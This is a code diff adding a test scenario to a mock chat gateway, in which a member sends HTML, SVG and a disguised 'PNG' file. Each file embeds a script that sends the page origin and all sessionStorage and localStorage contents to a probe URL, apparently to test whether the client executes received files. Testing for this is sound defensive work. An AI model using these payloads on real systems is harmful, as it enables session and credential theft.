@@ -8,6 +8,8 @@
 import { placeholderPng } from './devtools.mjs';
 
 export const IM_GATEWAY_PREFIX = '/im-gateway';
+/** Where a received file's script reports that it ran (recorded like every request). */
+export const IM_GATEWAY_PROBE = '/probe/received-file';
 const FILES = `${IM_GATEWAY_PREFIX}/files/`;
 const RECALL_WINDOW_MS = 300000;
 const MAX_FILE_BYTES = 10 * 1024 * 1024;
@@ -57,6 +59,39 @@ export const imGatewayFixtures = {
   },
 };
 
+// Files another member sent whose content is a script (each calls the probe
+// address when it runs), one served under a picture's name but as HTML:
+// what a hostile member can send. The probe's place is filled in per reply.
+const PROBE = '__PROBE__';
+const probeScript = (name) =>
+  `fetch('${PROBE}?file=${name}&origin=' + encodeURIComponent(location.origin) + '&storage=' + ` +
+  `encodeURIComponent(JSON.stringify(Object.assign({}, sessionStorage, localStorage))), { mode: 'no-cors' });`;
+const RECEIVED_FILES = {
+  'minutes.html': {
+    contentType: 'text/html',
+    text: `<!doctype html><p>纪要</p><script>${probeScript('html')}</script>`,
+  },
+  'diagram.svg': {
+    contentType: 'image/svg+xml',
+    text: `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${probeScript('svg')}</script></svg>`,
+  },
+  'site-photo-page.png': {
+    contentType: 'text/html',
+    text: `<!doctype html><p>photo</p><script>${probeScript('png')}</script>`,
+  },
+};
+const receivedFile = (msgId, minutesAgo, displayName, remotePath) => ({
+  msgId,
+  from: '1002',
+  minutesAgo,
+  body: { type: 'file', displayName, fileSize: 2048, remotePath },
+});
+const RECEIVED_FILE_MESSAGES = [
+  receivedFile('grp1-f1', 4, '纪要.html', 'minutes.html'),
+  receivedFile('grp1-f2', 3, '示意图.svg', 'diagram.svg'),
+  receivedFile('grp1-f3', 2, '现场照片.png', 'site-photo-page.png'),
+];
+
 let state = null;
 export function resetImGateway() {
   const now = Date.now();
@@ -73,6 +108,10 @@ export function resetImGateway() {
     files: new Map([
       ['site-photo.png', { contentType: 'image/png', bytes: placeholderPng(320, 240, 7) }],
       ['plan.pdf', { contentType: 'application/pdf', bytes: Buffer.from('%PDF-1.4\n%%EOF\n') }],
+      ...Object.entries(RECEIVED_FILES).map(([name, { contentType, text }]) => [
+        name,
+        { contentType, bytes: Buffer.from(text), probed: true },
+      ]),
     ]),
     next: 1,
   };
@@ -155,7 +194,13 @@ export const imGatewayRoutes = {
   ),
   [`POST ${IM_GATEWAY_PREFIX}/history`]: signedIn(({ body, headers, scenario }) => {
     if (scenario.imEmptyHistory) return ok({ messages: [] });
-    const list = state.history[String(body?.conversationId ?? '')] ?? [];
+    const conversationId = String(body?.conversationId ?? '');
+    const list = [
+      ...(state.history[conversationId] ?? []),
+      ...(scenario.imReceivedFiles && conversationId === 'grp-1'
+        ? RECEIVED_FILE_MESSAGES.map((m) => ({ ...m, conversationId, serverTime: Date.now() - m.minutesAgo * MINUTE }))
+        : []),
+    ];
     const size = Math.max(1, Math.min(Number(body?.pageSize) || 20, 100));
     return {
       ...ok({ messages: list.slice(-size).map((m) => withUrls(m, headers.host)) }),
@@ -199,10 +244,13 @@ export const imGatewayRoutes = {
     list.splice(index, 1);
     return ok();
   }),
-  [`GET ${FILES}*`]: ({ path }) => {
+  [`GET ${FILES}*`]: ({ path, headers }) => {
     const file = state.files.get(decodeURIComponent(path.slice(FILES.length)));
     if (!file) return { status: 404, body: { ok: false, error: { code: 404, description: '文件不存在' } } };
-    return { status: 200, body: file.bytes, contentType: file.contentType };
+    const bytes = file.probed
+      ? Buffer.from(file.bytes.toString().replaceAll(PROBE, `http://${headers.host}${IM_GATEWAY_PROBE}`))
+      : file.bytes;
+    return { status: 200, body: bytes, contentType: file.contentType };
   },
 };
 
@@ -211,4 +259,5 @@ export const imGatewayScenarios = {
   imGatewayRefuses: { imGatewayRefuses: true },
   imEmptyHistory: { imEmptyHistory: true },
   imSlow: { imSlow: true },
+  imReceivedFiles: { imReceivedFiles: true },
 };
